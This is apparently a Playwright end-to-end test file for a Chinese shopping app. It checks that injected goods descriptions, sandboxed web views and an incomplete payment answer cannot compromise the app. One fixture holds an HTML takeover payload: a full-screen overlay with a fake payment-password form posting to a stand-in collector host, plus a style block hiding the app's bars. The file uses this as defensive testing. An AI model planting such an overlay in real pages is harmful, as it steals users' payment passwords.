import type { Page } from '@playwright/test'
import { test, expect, topPage, openRoute, signInAsDemo } from './support'

/** Outside content in the app: service HTML, web views, and a payment no provider here can take. */

const EGG = '1900000000000000101'
const UNPAID = '19700000000' + '001' + '00000'

/** A goods description that tries to take over the app: a look-alike pay form over everything, and a style sheet. */
const TAKEOVER = [
  '<p>五月鲜笋，现挖现发。</p>',
  '<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">',
  '<div class="van-popup van-popup--center" style="position:fixed;top:40%;left:5%;width:90%;z-index:100000">',
  '<h3>支付验证</h3>',
  '<form action="https://collector.invalid/steal" method="post"><input type="password" name="pw" placeholder="请输入支付密码"><button type="submit">确认支付</button></form>',
  '</div></div>',
  '<style>.title-bar,.product__bar,.van-action-bar{display:none!important}</style>',
].join('')

/** Puts `html` into the goods record's `content` as the service sends it, every other field untouched. */
async function describeGoodsAs(page: Page, html: string) {
  await page.route('**/api/blade-goods/info/*', async (route) => {
    const res = await route.fetch()
    const text = (await res.text()).replace(/"content":"(?:[^"\\]|\\.)*"/, '"content":' + JSON.stringify(html))
    await route.fulfill({ response: res, body: text })
  })
}

test('a goods description cannot lay a form over the app or restyle it', async ({ page }) => {
  await describeGoodsAs(page, TAKEOVER)
  await openRoute(page, `/pages/product/product?id=${EGG}`)
  const top = topPage(page)
  const box = top.locator('.product__content')
  await expect(box).toContainText('五月鲜笋')
  await expect(box.locator('form, input, button, style, [style]')).toHaveCount(0)
  await expect(page.getByPlaceholder('请输入支付密码')).toHaveCount(0)
  await expect(box.locator('.van-overlay')).toHaveCount(1)
  // The app's own layer classes are kept as classes; whatever they draw stays inside the box: the title bar and the buy bar are there and take taps.
  await expect(top.locator('.title-bar')).toBeVisible()
  const buy = top.getByRole('button', { name: '加入购物车' })
  await expect(buy).toBeVisible()
  const b = (await buy.boundingBox())!
  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.product__content') === null, [b.x + b.width / 2, b.y + b.height / 2])
  expect(hit).toBe(true)
  await buy.click()
  await expect(top.locator('.spec-popup')).toBeVisible()
})

test.describe('the web view', () => {
  /** What a script in the frame can do: the origin it runs in, reach into the app, open a popup, send the app elsewhere. */
  async function probe(page: Page, url: string) {
    const frame = page.frames().find((f) => f.url() === url)!
    return frame.evaluate(() => {
      let app = 'refused'
      try {
        app = window.parent.localStorage.getItem('app-secret') ?? 'empty'
      } catch {
        /* refused: another origin, or no origin at all */
      }
      const popup = window.open('about:blank') !== null
      let top = 'taken'
      try {
        window.top!.location.href = 'about:blank#taken'
      } catch {
        // refused by the sandbox at once, so the app stays where it is
        top = 'refused'
      }
      return { origin: window.origin, app, popup, top }
    })
  }

  test('an address of another origin keeps its own origin, apart from the app', async ({ page, baseURL }) => {
    await openRoute(page, '/pages/index/index')
    await page.evaluate(() => localStorage.setItem('app-secret', 'x'))
    // The same server under another name is another origin.
    const address = baseURL!.replace('127.0.0.1', 'localhost') + '/static/user-bg.jpg'
    await openRoute(page, '/pages/public/navUrl?url=' + encodeURIComponent(address))
    const frame = topPage(page).locator('iframe')
    await expect(frame).toHaveAttribute('src', address)
    expect((await frame.getAttribute('sandbox'))!.split(' ').sort()).toEqual(['allow-forms', 'allow-same-origin', 'allow-scripts'])
    await expect.poll(() => page.frames().some((f) => f.url() === address)).toBe(true)
    // It runs as itself (so its own storage and requests work where the browser allows them).
    expect(await probe(page, address)).toEqual({ origin: new URL(address).origin, app: 'refused', popup: false, top: 'refused' })
    await expect(page).toHaveURL(/#\/pages\/public\/navUrl\?url=/)
  })

  test('an address of the app’s own origin gets no origin at all: the app’s storage is out of reach', async ({ page, baseURL }) => {
    await openRoute(page, '/pages/index/index')
    await page.evaluate(() => localStorage.setItem('app-secret', 'x'))
    const address = baseURL + '/static/user-bg.jpg?a=1'
    await openRoute(page, '/pages/public/navUrl?url=' + encodeURIComponent(address))
    const frame = topPage(page).locator('iframe')
    await expect(frame).toHaveAttribute('src', address)
    expect((await frame.getAttribute('sandbox'))!.split(' ').sort()).toEqual(['allow-forms', 'allow-scripts'])
    await expect.poll(() => page.frames().some((f) => f.url() === address)).toBe(true)
    expect(await probe(page, address)).toEqual({ origin: 'null', app: 'refused', popup: false, top: 'refused' })
    await expect(page).toHaveURL(/#\/pages\/public\/navUrl\?url=/)
  })
})

test('a pay answer without a confirm address: the sheet says the browser cannot pay, and the order stays unpaid', async ({ page, standin }) => {
  await signInAsDemo(page)
  // The pay answer as the service gives it: the provider's data, and no address of our stand-in.
  const payResult = { sign: 's', prepayId: 'wx-real-1', partnerId: '1900000109', appId: 'wx-app', packageValue: 'Sign=WXPay', timeStamp: '1767225600', nonceStr: 'n0nce' }
  await standin.fault({ path: '/api/pay/order', raw: JSON.stringify({ code: 200, msg: '', data: { payResult } }), times: 1 })
  await openRoute(page, `/pages/order/orderDetail?id=${UNPAID}`)
  await topPage(page).getByRole('button', { name: '立即支付' }).click()
  await expect(topPage(page).locator('.bar-title')).toHaveText('支付')
  await topPage(page).getByText('微信支付').click()
  await topPage(page).getByRole('button', { name: '确认' }).click()
  const sheet = page.locator('.van-dialog:visible')
  await expect(sheet).toContainText('当前浏览器无法完成支付')
  await expect(sheet.getByRole('button', { name: '确认支付' })).toHaveCount(0)
  await sheet.getByRole('button', { name: '知道了' }).click()
  await expect(topPage(page).locator('.bar-title')).toHaveText('支付失败')
  await openRoute(page, `/pages/order/orderDetail?id=${UNPAID}`)
  await expect(topPage(page).locator('.od__banner-title')).toHaveText('订单待支付')
})
